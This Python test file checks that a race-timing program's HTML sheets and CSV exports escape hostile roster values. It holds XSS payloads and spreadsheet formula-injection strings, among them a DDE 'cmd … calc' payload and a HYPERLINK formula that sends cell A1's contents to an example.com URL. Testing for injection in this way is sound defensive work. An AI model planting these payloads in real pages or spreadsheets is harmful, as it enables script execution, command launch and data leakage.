"""A roster's names, grades, clubs and machines stay text in every output that carries them:
never markup in the sheet's start list, time cards and crew sheets or in the results page,
never a formula in a CSV that a spreadsheet opens."""
import csv
import io
import re
import subprocess

from harness import RESULTS, SHEET, unittest
from test_riders import RiderTest, roster_bytes
from test_sheet import Tables, sheet_text

MARKUP = ["<img src=x onerror=alert(1)>", "</td></tr></table><script>x()</script>", "<b>Vale</b>",
          "&amp; <!-- --> ]]>"]
FORMULAS = ['=HYPERLINK("http://example.com/?"&A1,"Click")', "@SUM(A1)", "+A", "-x+1", "=cmd|' /C calc'!A0"]
ROSTER = [("number", "name", "grade", "club", "machine"),
          ("7", MARKUP[0], "A", MARKUP[2], MARKUP[3]),
          ("8", MARKUP[1], "B", FORMULAS[4], FORMULAS[3]),
          ("9", FORMULAS[0], FORMULAS[2], "", FORMULAS[1])]
# What a spreadsheet runs: a cell that begins so and is no number.
FORMULA_START = ("=", "+", "-", "@", "\t", "\r")
NUMBER = re.compile(r"^[+-]?[0-9]+(\.[0-9]+)?$")


class HostileRoster(RiderTest):
    def setUp(self):
        super().setUp()
        self.write("roster.csv", roster_bytes(ROSTER))
        self.write("arrivals.csv", "check,number,time\r\n1,7,0:01\r\n")

    def run_program(self, command):
        result = subprocess.run(command, cwd=self.folder, stdout=subprocess.PIPE, stderr=subprocess.PIPE,
                                timeout=120)
        self.assertIn(result.returncode, (0, 1), result.stderr)  # 1: results with problems
        return result

    def assertTextOnly(self, data, texts):
        page = data.decode("utf-8")
        self.assertEqual([], Tables(page).stack, "every element closed")
        for tag in ("<img", "<script", "<b>", "<!-- -->", "]]>"):
            self.assertNotIn(tag, page[page.index("<body"):])
        # Each shown as typed, as text.
        shown = sheet_text(data)
        for text in texts:
            self.assertIn(text, shown)

    def assertNoFormula(self, data):
        for record in csv.reader(io.StringIO(data.decode("utf-8"), newline="")):
            for field in record:
                self.assertTrue(not field.startswith(FORMULA_START) or NUMBER.match(field), (field, record))
                if field.startswith("'"):
                    self.assertIn(field[1:], FORMULAS)

    def test_the_sheets_html_and_csv(self):
        self.run_program(self.sheet_command("--riders", "roster.csv", "night.xml", "out.html"))
        self.assertTextOnly(self.read("out.html"), MARKUP + [FORMULAS[0]])
        self.run_program(self.sheet_command("--csv", "--riders", "roster.csv", "night.xml", "out.csv"))
        data = self.read("out.csv")
        self.assertNoFormula(data)
        self.assertIn(("'" + FORMULAS[0]).replace('"', '""').encode(), data)

    def test_the_results_page_and_csv(self):
        results = RESULTS + ["--riders", "roster.csv", "night.xml", "arrivals.csv"]
        self.run_program(results + ["-o", "out.html"])
        # The page names the riders, not their clubs or machines.
        self.assertTextOnly(self.read("out.html"), MARKUP[:2] + [FORMULAS[0]])
        for options in (["--csv"], ["--csv", "--detail"]):
            with self.subTest(options=options):
                self.run_program(results + options + ["-o", "out.csv"])
                data = self.read("out.csv")
                self.assertNoFormula(data)
                self.assertIn(b"'+A", data)

    def sheet_command(self, *args):
        return SHEET + list(args)


if __name__ == "__main__":
    unittest.main()
